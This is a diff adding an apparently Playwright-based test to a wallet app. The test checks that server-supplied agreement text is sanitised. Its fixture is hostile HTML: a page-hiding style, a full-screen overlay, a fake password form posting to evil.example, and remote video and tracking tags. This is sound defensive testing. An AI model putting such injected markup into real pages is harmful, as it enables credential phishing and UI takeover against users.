@@ -211,6 +211,43 @@ describe('the wallet registration', () => {
   });
 });
 
+describe("a wallet's agreement text from the server", () => {
+  afterEach(async () => {
+    await backendPost('/dev/identification/reset');
+  });
+
+  const hostileOffer =
+    '<style>*{display:none}</style><p style="position:fixed;inset:0;z-index:9999">Условия кошелька, ' +
+    '<a href="https://offer.example/full">полностью</a>, <a href="sms:+79990000000">по смс</a>.</p>' +
+    '<form action="https://evil.example/"><input type="password"><button>Войти</button></form>' +
+    '<video autoplay src="https://evil.example/v.mp4"></video><img src="https://tracker.example/p.png">';
+
+  it('shows only its text markup and opens its link outside the app through the link path', async () => {
+    await configure({ registration: { module: 'nomapay' } });
+    await backendPost('/dev/identification/nomapay/documents', { offer: hostileOffer });
+    const page = await openProfile();
+    await page.context().route('https://offer.example/**', (route) => route.fulfill({ body: 'offer' }));
+    await page.getByRole('button', { name: 'Регистрация', exact: true }).click();
+    await page.getByTestId('phone_sign_in').waitFor();
+    await page.getByRole('button', { name: 'Подробнее' }).click();
+    await page.getByRole('button', { name: 'Публичной офертой,' }).click();
+    const text = page.getByTestId('consent-sheet-text');
+    await text.getByText('Условия кошелька').waitFor();
+    expect(await text.locator('style, [style], form, input, button, video, img').count()).toBe(0);
+    // The text's style element would have hidden the whole app, its fixed paragraph covered it.
+    await expect(page.getByTestId('phone_sign_in').isVisible()).resolves.toBe(true);
+    expect(await text.getByRole('link').count()).toBe(1);
+    await saveScreenshot(page, 'registration-offer-sheet');
+    expect(await axe(page)).toEqual([]);
+    const opened = page.context().waitForEvent('page');
+    const address = page.url();
+    await text.getByRole('link', { name: 'полностью' }).click();
+    await expect.poll(async () => (await opened).url()).toBe('https://offer.example/full');
+    expect(page.url()).toBe(address);
+    await page.context().close();
+  });
+});
+
 describe('the forgotten password', () => {
   it('resets by code, sets the new password and signs in where sign-in was opened', async () => {
     const page = await openProfile();
